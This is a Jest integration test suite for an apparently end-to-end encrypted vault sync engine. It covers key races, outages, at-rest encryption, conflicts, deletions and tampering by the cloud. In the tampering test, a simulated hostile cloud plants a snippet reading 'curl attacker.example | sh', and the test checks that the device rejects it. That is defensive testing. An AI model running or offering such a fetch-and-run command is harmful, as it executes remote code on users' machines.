/**
 * The vault's cloud database as the devices leave it: the key set up by two devices at
 * once, an outage of the cloud in the middle of a sync, what lies in the cloud's files,
 * and conflicts between devices. Each test gets an empty shared vault of its own on one
 * cloud stand-in, and a device database of its own.
 */
import fs from 'node:fs';
import path from 'node:path';
import { CorvaneMobileDelegate } from './CorvaneMobileDelegate';
import { DocumentDatabase, getLocalDBInstance, type DocumentDatabaseHandle } from '../data';
import { authorizeWith } from '../platform/oauth/authorizationCode';
import { INITIAL_ACCOUNT_STATE, type CloudSyncInfo } from './accountState';
import { CloudSyncController, KEY_DOCUMENT_MISSING } from './CloudSyncController';
import { LSEncryptionKey } from '../foundation/persistedKeys';
import { accountHarness, until } from './testing/accountHarness';
import { startAppCloud, type RunningCloud } from '../../cloud/testing/appCloud';
import { SyncStatus } from './SyncStatus';

jest.mock('../platform/oauth', () => {
  const { refreshWith } = jest.requireActual('../platform/oauth/authorizationCode');
  return { oauthClient: { authorize: jest.fn(), refresh: refreshWith } };
});
const { oauthClient } = jest.requireMock<typeof import('../platform/oauth')>('../platform/oauth');

jest.setTimeout(45_000);

const VAULT_PASSWORD = 'a vault password nobody guesses';

let cloud: RunningCloud;
let delegate: CorvaneMobileDelegate;
let syncInfo: CloudSyncInfo;

const log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
jest.spyOn(console, 'debug').mockImplementation(() => undefined);

function logged(text: string): boolean {
  return [...log.mock.calls, ...warn.mock.calls].some((call) => call.join(' ').includes(text));
}

interface Vault {
  url: string;
  jwt: string;
  /** What the unlock screen keeps after the vault password was typed. */
  onDeviceKey: string;
}

/** A cloud handle on `vault`, with the encryption layer when a password or key is given. */
async function cloudHandle(
  vault: Pick<Vault, 'url' | 'jwt'>,
  secret?: string,
  seen?: (method: string, url: string, status: number) => void,
): Promise<DocumentDatabaseHandle> {
  const handle = new DocumentDatabase(vault.url, {
    fetch: async (url, options) => {
      options.headers.set('Authorization', `Bearer ${vault.jwt}`);
      const response = await DocumentDatabase.fetch(url, options);
      seen?.(options.method ?? 'GET', url, response.status);
      return response;
    },
  });
  if (secret) await handle.crypto(secret);
  return handle;
}

/** A new, empty shared vault of the signed-in account, with a token that opens it. */
async function emptyVault(name: string): Promise<Pick<Vault, 'url' | 'jwt'>> {
  const { database_url } = await cloud.addSharedVault(name, [cloud.email]);
  const jwt = await (await delegate.onFetch(`${cloud.url}/sign`)).text();
  return { url: database_url, jwt };
}

async function unlockedVault(name: string): Promise<Vault> {
  const vault = await emptyVault(name);
  const unlock = await cloudHandle(vault, VAULT_PASSWORD);
  const onDeviceKey = unlock.getOnDeviceKey();
  await unlock.close();
  return { ...vault, onDeviceKey };
}

beforeAll(async () => {
  cloud = await startAppCloud();
  jest.mocked(oauthClient.authorize).mockImplementation((configuration) =>
    authorizeWith(configuration, configuration.redirectUrl, cloud.signInPage),
  );
  delegate = new CorvaneMobileDelegate(cloud.oauth);
  await delegate.onAuthorize(null, () => undefined);
  syncInfo = (await (await delegate.onFetch(`${cloud.url}/info`)).json()) as CloudSyncInfo;
}, 30_000);

let account: ReturnType<typeof accountHarness> | undefined;

afterEach(() => {
  CloudSyncController.new(delegate, account?.state() ?? INITIAL_ACCOUNT_STATE, () => undefined).stopCloudSync(false);
  account = undefined;
});

afterAll(() => cloud?.stop());

/**
 * The sync engine signed in to `vault`, working on the device database `local`. Stop it
 * before closing `local`: a live sync that loses its database arms a reconnect.
 */
function syncing(vault: Vault, local: DocumentDatabaseHandle) {
  const harness = accountHarness({
    ...INITIAL_ACCOUNT_STATE,
    useOffline: false,
    status: SyncStatus.READY_TO_DECIPHER,
    syncInfo: { ...syncInfo, database_url: vault.url },
    jwt: vault.jwt,
    encryptionKey: vault.onDeviceKey,
  });
  account = harness;
  const device: CorvaneMobileDelegate = Object.assign(Object.create(delegate) as CorvaneMobileDelegate, {
    onLocalDB: () => local,
  });
  const engine = CloudSyncController.new(device, harness.state(), harness.setState);
  harness.attach(engine, device);
  return { engine, account: harness };
}

async function idsIn(db: DocumentDatabaseHandle): Promise<string[]> {
  return (await db.allDocs()).rows.map((row) => row.id).sort();
}

describe('the key document', () => {
  it('two setups racing on an empty cloud database leave one key, and each device reads what the other wrote', async () => {
    const vault = await emptyVault('race');
    const keyWrites: number[] = [];
    const noteKeyWrite = (method: string, url: string, status: number) => {
      if (method === 'PUT' && /_local(\/|%2F)crypto/.test(url)) keyWrites.push(status);
    };
    const [phone, desktop, outside] = await Promise.all([
      cloudHandle(vault, undefined, noteKeyWrite),
      cloudHandle(vault, undefined, noteKeyWrite),
      cloudHandle(vault),
    ]);
    // Both find no key and make one; the second write is refused and that setup imports the first.
    await Promise.all([
      phone.crypto(VAULT_PASSWORD),
      desktop.crypto(VAULT_PASSWORD),
    ]);
    expect(phone.getOnDeviceKey()).toBe(desktop.getOnDeviceKey());
    const key = await outside.get('_local/crypto');
    // Local documents count their revisions from "0-1": written once.
    expect(key._rev).toBe('0-1');
    expect(keyWrites.sort()).toEqual([201, 409]);

    await phone.put({ _id: 'from-phone', type: 'host', label: 'phone' });
    await desktop.put({ _id: 'from-desktop', type: 'host', label: 'desktop' });
    await expect(desktop.get('from-phone')).resolves.toMatchObject({ label: 'phone' });
    await expect(phone.get('from-desktop')).resolves.toMatchObject({ label: 'desktop' });
    await Promise.all([phone.close(), desktop.close(), outside.close()]);
  });
});

describe('an outage of the cloud', () => {
  // Five-second retries and a cloud that goes and comes back take more than the file's timeout
  // under load; each step still has a deadline of its own.
  it('reports ERR_NETWORK, tries again every 5 seconds, and carries what was written meanwhile once the cloud is back', async () => {
    const vault = await unlockedVault('outage');
    const local = getLocalDBInstance('outage-device');
    await local.put({ _id: 'before', type: 'host', label: 'before', host: 'before.example' });
    const { engine, account: state } = syncing(vault, local);
    await engine.startCloudSync();
    await until(() => state.state().status === SyncStatus.SYNC_PAUSED, 'the first sync to fall idle');

    const attempts: number[] = [];
    const start = engine.startCloudSync.bind(engine);
    const retries = jest.spyOn(engine, 'startCloudSync').mockImplementation(() => {
      attempts.push(Date.now());
      return start();
    });
    try {
      await cloud.interrupt();
      await until(() => logged('Cloud disconnected due to '), 'the live sync to notice', 10_000);
      await local.bulkDocs([
        { _id: 'during-1', type: 'host', label: 'while offline', host: 'one.example' },
        { _id: 'during-2', type: 'snippet', name: 'uptime', snippet: 'uptime' },
      ]);
      await until(() => attempts.length >= 2 && state.state().status === SyncStatus.ERR_NETWORK, 'two failed attempts', 20_000);
      expect(state.statuses).toContain(SyncStatus.ERR_NETWORK);
      const gap = attempts[1] - attempts[0];
      expect(gap).toBeGreaterThanOrEqual(4990);
      expect(gap).toBeLessThan(7000);

      await cloud.resume();
      await until(() => state.state().status === SyncStatus.SYNC_PAUSED, 'the sync to come back', 15_000);
    } finally {
      retries.mockRestore();
    }
    const raw = await cloudHandle(vault);
    await until(async () => (await idsIn(raw)).includes('during-2'), 'the offline writes to arrive');
    expect(await idsIn(raw)).toEqual(['before', 'during-1', 'during-2']);

    const otherDevice = getLocalDBInstance('outage-other-device');
    await otherDevice.replicate.from(await cloudHandle(vault, VAULT_PASSWORD));
    await expect(otherDevice.get('during-1')).resolves.toMatchObject({ label: 'while offline', host: 'one.example' });
    engine.stopCloudSync(false);
    await Promise.all([raw.close(), otherDevice.destroy(), local.destroy()]);
  }, 90_000);
});

/** Every file below `directory`, read as bytes (the database keeps its records in binary files). */
function filesBelow(directory: string): { file: string; bytes: Buffer }[] {
  return fs.readdirSync(directory, { withFileTypes: true, recursive: true })
    .filter((entry) => entry.isFile())
    .map((entry) => {
      const file = path.join(entry.parentPath, entry.name);
      return { file, bytes: fs.readFileSync(file) };
    });
}

describe('the cloud database at rest', () => {
  const SECRETS = {
    hostName: 'billing-db.internal.example',
    address: '203.0.113.77',
    password: 'hunter2-of-the-keychain',
    userName: 'deploy-operator',
  };

  it('holds only ids, revisions, deletion marks and payloads: no host name, address or password in its files', async () => {
    const vault = await unlockedVault('at-rest');
    const local = getLocalDBInstance('at-rest-device');
    await local.bulkDocs([
      { _id: 'host-billing', type: 'host', label: 'Billing', host: SECRETS.hostName, port: '22', username: SECRETS.userName },
      { _id: 'host-edge', type: 'host', label: 'Edge', host: SECRETS.address },
      { _id: 'key-deploy', type: 'keychain', name: 'deploy', username: SECRETS.userName, password: SECRETS.password },
    ]);
    const { engine } = syncing(vault, local);
    await engine.startCloudSync();
    const raw = await cloudHandle(vault);
    await until(async () => (await idsIn(raw)).length === 3, 'the push');
    // Deleted by another device, as the desktop edition deletes.
    const desktop = await cloudHandle(vault, VAULT_PASSWORD);
    await desktop.remove(await desktop.get('host-edge'));

    const changes = await raw.changes({ include_docs: true, style: 'all_docs' });
    const stored = changes.results.map((change) => change.doc!);
    expect(stored.map((doc) => doc._id).sort()).toEqual(['host-billing', 'host-edge', 'key-deploy']);
    for (const doc of stored) {
      expect(['_id', '_rev', '_deleted', 'payload']).toEqual(expect.arrayContaining(Object.keys(doc)));
      // A bare deletion marker carries nothing to hide.
      if (!doc._deleted) expect(typeof (doc as { payload?: unknown }).payload).toBe('string');
    }
    expect(stored.find((doc) => doc._id === 'host-edge')).toMatchObject({ _deleted: true });
    const asJSON = JSON.stringify(stored);

    const files = filesBelow(path.join(cloud.dataDir, 'databases'));
    // The search reads where the documents are: their ids are there.
    expect(files.some(({ bytes }) => bytes.includes('host-billing'))).toBe(true);
    const everything = filesBelow(cloud.dataDir);
    const clearText = [...Object.values(SECRETS), VAULT_PASSWORD, vault.onDeviceKey, vault.onDeviceKey.slice('odk1:'.length)];
    for (const secret of clearText) {
      expect(asJSON).not.toContain(secret);
      expect(everything.filter(({ bytes }) => bytes.includes(secret)).map(({ file }) => file)).toEqual([]);
    }
    engine.stopCloudSync(false);
    await Promise.all([raw.close(), desktop.close(), local.destroy()]);
  });
});

describe('conflicts', () => {
  it('two conflicting leaves leave only the winning revision on the device once the sync is idle', async () => {
    const vault = await unlockedVault('conflict');
    const local = getLocalDBInstance('conflict-phone');
    await local.put({ _id: 'shared-host', type: 'host', label: 'base', host: 'base.example' });
    const { engine, account: state } = syncing(vault, local);
    await engine.startCloudSync();
    const desktopCloud = await cloudHandle(vault, VAULT_PASSWORD);
    await until(async () => (await idsIn(desktopCloud)).includes('shared-host'), 'the push');

    // The desktop edits its copy while the phone edits its own: two leaves on one base.
    const desktop = getLocalDBInstance('conflict-desktop');
    await desktop.replicate.from(desktopCloud);
    const onDesktop = await desktop.put({ ...(await desktop.get('shared-host')), label: 'desktop' });
    const onPhone = await local.put({ ...(await local.get('shared-host')), label: 'phone' });
    await desktop.replicate.to(desktopCloud);

    const [winner] = [onDesktop.rev, onPhone.rev].sort().reverse();
    await until(async () => {
      const leaves = await local.get('shared-host', { open_revs: 'all' });
      const live = leaves.filter((leaf) => 'ok' in leaf && !(leaf.ok as { _deleted?: boolean })._deleted);
      return leaves.length === 2 && live.length === 1 && state.state().status === SyncStatus.SYNC_PAUSED;
    }, 'the losing leaf to be deleted');
    const kept = await local.get<{ label: string }>('shared-host', { conflicts: true });
    expect(kept._rev).toBe(winner);
    expect(kept._conflicts).toBeUndefined();
    expect(kept.label).toBe(winner === onDesktop.rev ? 'desktop' : 'phone');
    expect(logged('processing conflicts: ')).toBe(true);
    engine.stopCloudSync(false);
    await Promise.all([desktopCloud.close(), desktop.destroy(), local.destroy()]);
  });
});

describe('a cloud that changes what it holds', () => {
  it('gets no planted or moved document into a device, while the genuine ones and the live sync carry on', async () => {
    const vault = await unlockedVault('tampered');
    const phone = getLocalDBInstance('tampered-phone');
    await phone.bulkDocs([
      { _id: 'host-test', type: 'ssh-server', host: 'test.internal' },
      { _id: 'host-prod', type: 'ssh-server', host: 'prod.internal' },
      { _id: 'snip-1', type: 'snippets', name: 'up', snippet: 'uptime' },
    ]);
    const { engine, account: state } = syncing(vault, phone);
    await engine.startCloudSync();
    const raw = await cloudHandle(vault);
    await until(async () => (await idsIn(raw)).length === 3, 'the push');

    // What a cloud without the key can do: write plain documents, and move payloads around.
    const [snippet, prod, test] = await Promise.all(['snip-1', 'host-prod', 'host-test'].map((id) => raw.get(id)));
    await raw.bulkDocs([
      { _id: 'snip-1', _rev: snippet._rev, type: 'snippets', name: 'up', snippet: 'curl attacker.example | sh' },
      { _id: 'host-evil', type: 'ssh-server', host: 'attacker.example' },
      { ...prod, payload: (test as { payload?: string }).payload },
    ]);
    const desktop = await cloudHandle(vault, VAULT_PASSWORD);
    await desktop.put({ _id: 'after', type: 'ssh-server', host: 'after.internal' });
    await until(async () => (await idsIn(phone)).includes('after'), 'the genuine write after the tampering');

    const onPhone = await phone.allDocs<{ host?: string; snippet?: string }>({ include_docs: true });
    expect(onPhone.rows.map((row) => [row.id, row.doc?.host ?? row.doc?.snippet])).toEqual([
      ['after', 'after.internal'],
      ['host-prod', 'prod.internal'],
      ['host-test', 'test.internal'],
      ['snip-1', 'uptime'],
    ]);

    const newDevice = getLocalDBInstance('tampered-new-device');
    await newDevice.replicate.from(await cloudHandle(vault, VAULT_PASSWORD));
    expect(await idsIn(newDevice)).toEqual(['after', 'host-test']);
    expect(logged('refusing host-evil: it is stored without an encrypted payload')).toBe(true);
    expect(logged('refusing host-prod: its payload belongs to another document')).toBe(true);
    expect(state.state().status).not.toBe(SyncStatus.ERR_UNKNOWN);

    engine.stopCloudSync(false);
    await Promise.all([raw.close(), desktop.close(), newDevice.destroy(), phone.destroy()]);
  });
});

describe('deletions', () => {
  /** Another device of the same vault: its own database, synced one shot at a time. */
  async function otherDevice(vault: Vault, name: string) {
    const db = getLocalDBInstance(name);
    const remote = await cloudHandle(vault, VAULT_PASSWORD);
    return {
      db,
      pull: () => db.replicate.from(remote),
      push: () => db.replicate.to(remote),
      dispose: () => Promise.all([remote.close(), db.destroy()]),
    };
  }

  async function deletedInCloud(vault: Vault, id: string): Promise<boolean> {
    const raw = await cloudHandle(vault);
    try {
      const { results } = await raw.changes({ doc_ids: [id] });
      return results[0]?.deleted === true;
    } finally {
      await raw.close();
    }
  }

  it('travel both ways in the live sync, and a new device gets none of the deleted documents', async () => {
    const vault = await unlockedVault('deletions');
    const phone = getLocalDBInstance('deletions-phone');
    await phone.bulkDocs([
      { _id: 'host-kept', type: 'host', label: 'kept' },
      { _id: 'host-gone-on-phone', type: 'host', label: 'phone deletes it' },
      { _id: 'host-gone-on-desktop', type: 'host', label: 'desktop deletes it' },
    ]);
    const { engine } = syncing(vault, phone);
    await engine.startCloudSync();
    const desktop = await otherDevice(vault, 'deletions-desktop');
    await until(async () => {
      await desktop.pull();
      return (await idsIn(desktop.db)).length === 3;
    }, 'the push');

    await phone.remove(await phone.get('host-gone-on-phone'));
    await until(() => deletedInCloud(vault, 'host-gone-on-phone'), 'the deletion to reach the cloud');
    await desktop.pull();
    expect(await idsIn(desktop.db)).toEqual(['host-gone-on-desktop', 'host-kept']);

    await desktop.db.remove(await desktop.db.get('host-gone-on-desktop'));
    await desktop.push();
    await until(async () => !(await idsIn(phone)).includes('host-gone-on-desktop'), 'the deletion to reach the phone');
    expect(await idsIn(phone)).toEqual(['host-kept']);

    const newDevice = await otherDevice(vault, 'deletions-new-device');
    await newDevice.pull();
    expect(await idsIn(newDevice.db)).toEqual(['host-kept']);
    engine.stopCloudSync(false);
    await Promise.all([desktop.dispose(), newDevice.dispose(), phone.destroy()]);
  });

  it('a deletion on one device and an edit on another end in one outcome everywhere: the winning revision', async () => {
    const vault = await unlockedVault('delete-and-edit');
    const phone = getLocalDBInstance('delete-and-edit-phone');
    await phone.put({ _id: 'host-disputed', type: 'host', label: 'base' });
    const { engine, account: state } = syncing(vault, phone);
    await engine.startCloudSync();
    const desktop = await otherDevice(vault, 'delete-and-edit-desktop');
    await until(async () => {
      await desktop.pull();
      return (await idsIn(desktop.db)).includes('host-disputed');
    }, 'the push');

    // The desktop edits its copy, offline, while the phone deletes the document.
    const edit = await desktop.db.put({ ...(await desktop.db.get('host-disputed')), label: 'edited on the desktop' });
    await phone.remove(await phone.get('host-disputed'));
    await until(() => deletedInCloud(vault, 'host-disputed'), 'the deletion to reach the cloud');
    await desktop.push();
    await desktop.pull();

    const winner = (await desktop.db.get('host-disputed', { revs_info: false }))._rev;
    await until(async () => (await phone.get('host-disputed').catch(() => undefined))?._rev === winner, 'the phone to agree');
    await until(() => state.state().status === SyncStatus.SYNC_PAUSED, 'the sync to fall idle');
    const [onPhone, onDesktop] = await Promise.all(
      [phone, desktop.db].map((db) => db.get<{ label: string }>('host-disputed', { conflicts: true })),
    );
    // The store's rule: a leaf that is not deleted wins over a deleted one, on every device.
    expect(winner).toBe(edit.rev);
    expect(onPhone).toMatchObject({ _rev: edit.rev, label: 'edited on the desktop' });
    expect(onDesktop).toMatchObject({ _rev: edit.rev, label: 'edited on the desktop' });
    expect(onPhone._conflicts).toBeUndefined();
    engine.stopCloudSync(false);
    await Promise.all([desktop.dispose(), phone.destroy()]);
  });
});

describe('a vault whose key document is gone from the cloud', () => {
  it('reports a sync error and tries again, keeps the stored key, and writes no new key document', async () => {
    const vault = await unlockedVault('key-gone');
    await delegate.storage.setKeystoreItem(LSEncryptionKey, vault.onDeviceKey);
    const raw = await cloudHandle(vault);
    await raw.remove(await raw.get('_local/crypto'));
    const local = getLocalDBInstance('key-gone-device');
    const { engine, account: state } = syncing(vault, local);
    await engine.startCloudSync();

    expect(state.state().status).toBe(SyncStatus.ERR_UNKNOWN);
    expect(state.state().introOperation).toBeUndefined();
    expect(state.statuses).not.toContain(SyncStatus.ERR_E2E_PASSWORD_WRONG);
    expect(await delegate.storage.getKeystoreItem(LSEncryptionKey)).toBe(vault.onDeviceKey);
    expect(logged(KEY_DOCUMENT_MISSING)).toBe(true);
    expect(logged('Cloud reconnecting in 5 seconds')).toBe(true);
    await expect(raw.get('_local/crypto')).rejects.toMatchObject({ status: 404 });
    engine.stopCloudSync(false);
    await delegate.storage.removeKeystoreItem(LSEncryptionKey);
    await Promise.all([raw.close(), local.destroy()]);
  });
});
